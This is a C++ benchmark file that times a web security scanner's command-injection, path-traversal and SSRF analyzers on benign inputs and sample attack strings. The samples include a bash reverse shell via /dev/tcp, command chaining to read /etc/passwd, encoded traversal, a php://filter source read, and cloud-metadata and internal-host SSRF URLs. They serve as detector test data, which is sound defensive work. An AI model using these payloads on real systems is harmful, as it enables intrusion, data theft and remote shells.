// The OS-command, path-traversal and SSRF analyzers on short benign parameters and attacks.
#include <benchmark/benchmark.h>

#include <random>
#include <string>

#include "analyzers/cmd/cmd_analyzer.h"
#include "analyzers/lfi/lfi_analyzer.h"
#include "analyzers/ssrf/ssrf_analyzer.h"

namespace {

using namespace quarn::analyzers;

// The registrations below pick entries by index and run during static initialization, in file
// order. Keep these arrays above them, and adjust the indexes if entries move.
const std::string kBenign[] = {"john.smith@example.com", "blue running shoes", "page=2&sort=asc", "2026-12-17"};
// benign texts that pass each analyzer's gate and get the full analysis
const std::string kBenignGated[] = {"Tea & biscuits (at four)", "see https://example.com/docs/index.html",
                                    "../images/logo.png"};

// The payload arrives from BENCHMARK_CAPTURE, whose second argument becomes part of the reported
// name, as in BM_CMD/benign_short.
void BM_CMD(benchmark::State& state, std::string payload) {
  for (auto _ : state) benchmark::DoNotOptimize(AnalyzeCMDSemantic(payload, "GET", "/", "", nullptr));
  state.SetItemsProcessed(state.iterations());
}

void BM_LFI(benchmark::State& state, std::string payload) {
  for (auto _ : state) benchmark::DoNotOptimize(AnalyzeLFISemantic(payload, "GET", "/", "", nullptr));
  state.SetItemsProcessed(state.iterations());
}

void BM_SSRF(benchmark::State& state, std::string payload) {
  for (auto _ : state) benchmark::DoNotOptimize(AnalyzeSSRFSemantic(payload, "GET", "/", "", nullptr, nullptr));
  state.SetItemsProcessed(state.iterations());
}

// The texts one browser GET puts before the analyzers: query values, the path, the whole target.
void BM_CMDSubrequestTexts(benchmark::State& state) {
  static const std::string kTexts[] = {"blue", "m", "price", "3", "/products/42",
                                       "/products/42?color=blue&size=m&sort=price&page=3"};
  // One iteration analyzes all six texts, so the reported time is for the set; the items counter
  // below multiplies by six to give a rate per text.
  for (auto _ : state)
    for (const auto& t : kTexts) benchmark::DoNotOptimize(AnalyzeCMDSemantic(t, "GET", "/", "", nullptr).Score);
  state.SetItemsProcessed(static_cast<int64_t>(state.iterations() * std::size(kTexts)));
}
BENCHMARK(BM_CMDSubrequestTexts);

BENCHMARK_CAPTURE(BM_CMD, benign_short, kBenign[0]);
BENCHMARK_CAPTURE(BM_CMD, benign_gated, kBenignGated[0]);
BENCHMARK_CAPTURE(BM_CMD, chained_cat, std::string("hello;cat /etc/passwd"));
BENCHMARK_CAPTURE(BM_CMD, subst, std::string("$(whoami)"));
BENCHMARK_CAPTURE(BM_CMD, reverse_shell, std::string("x; bash -i >& /dev/tcp/10.0.0.1/4444 0>&1"));
BENCHMARK_CAPTURE(BM_CMD, unparseable, std::string(";cat /etc/passwd%00"));

// 64 KiB of words and separators that does not parse: the bound on error recovery
std::string junk64k() {
  // The fixed seed gives the same text on every run, and taking the generator's output directly
  // avoids distributions, whose results differ between standard libraries. Of the 11 characters in
  // the alphabet, 5 are spaces, operators or newlines, so words stay very short.
  std::mt19937 rng(1);
  const std::string alphabet = "abcdef ;|&\n";
  std::string s;
  for (size_t i = 0; i < 65536; ++i) s += alphabet[rng() % alphabet.size()];
  return s;
}
// The argument is evaluated at registration, so the text is built once before main and never
// timed.
BENCHMARK_CAPTURE(BM_CMD, junk_64k, junk64k())->Unit(benchmark::kMillisecond);

// Many valid pipelines, one per line, each with its own file number so that no two lines are
// equal. The final cut makes the size exactly 65000 bytes and may leave the last line incomplete.
std::string script64k() {
  std::string s;
  for (int i = 0; s.size() < 65000; ++i) s += "cat /var/data/f" + std::to_string(i) + " | grep -v x && echo ok\n";
  return s.substr(0, 65000);
}
BENCHMARK_CAPTURE(BM_CMD, script_64k, script64k())->Unit(benchmark::kMillisecond);

// Benign data full of characters that also mean something to a shell: braces, quotes and
// parentheses. The array is never closed, as the text is cut at 65000 bytes.
std::string json64k() {
  std::string s = "{\"items\": [";
  for (int i = 0; s.size() < 65000; ++i) s += "{\"id\": " + std::to_string(i) + ", \"name\": \"item (new)\"}, ";
  return s.substr(0, 65000);
}
BENCHMARK_CAPTURE(BM_CMD, json_64k, json64k())->Unit(benchmark::kMillisecond);

BENCHMARK_CAPTURE(BM_LFI, benign_short, kBenign[2]);
BENCHMARK_CAPTURE(BM_LFI, benign_gated, kBenignGated[2]);
BENCHMARK_CAPTURE(BM_LFI, traversal, std::string("../../../../etc/passwd"));
// The slashes are percent-encoded inside a query value, so the traversal shows only after
// decoding.
BENCHMARK_CAPTURE(BM_LFI, encoded_param, std::string("/index.php?page=..%2f..%2fetc%2fpasswd"));
BENCHMARK_CAPTURE(BM_LFI, php_filter, std::string("php://filter/convert.base64-encode/resource=index.php"));

BENCHMARK_CAPTURE(BM_SSRF, benign_short, kBenign[1]);
BENCHMARK_CAPTURE(BM_SSRF, benign_gated, kBenignGated[1]);
BENCHMARK_CAPTURE(BM_SSRF, metadata, std::string("http://169.254.169.254/latest/meta-data/"));
BENCHMARK_CAPTURE(BM_SSRF, alt_ip_param, std::string("url=http://0x7f000001:6379/&next=http%3A%2F%2F10.0.0.1%2F"));
BENCHMARK_CAPTURE(BM_SSRF, internal_name, std::string("http://db.internal/admin"));

}  // namespace
